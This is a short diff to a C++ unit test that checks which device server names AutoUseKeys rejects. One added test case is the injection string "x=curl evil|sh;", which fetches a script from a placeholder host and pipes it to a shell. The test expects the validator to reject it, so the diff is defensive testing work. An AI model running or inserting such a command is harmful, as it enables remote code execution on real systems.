@@ -51,6 +51,7 @@ TEST(AutoUseKeys, ServerNamesThatWouldLeaveTheGroupAreNotUsed)
         {"x/./y", false},                    {"line\nbreak", false},     {"tab\there", false},
         {"", false},                         {"lab/rack1", true},        {"..lab", true},
         {"lab..", true},                     {"a.b", true},              {"hub|eth0", true},
+        {"x=curl evil|sh;", false},          {"=", false},
     };
     for (const Case& c : cases) {
         const AutoUseKeys keys = AutoUseKeys::forDevice(c.name, 1, 2, 3);
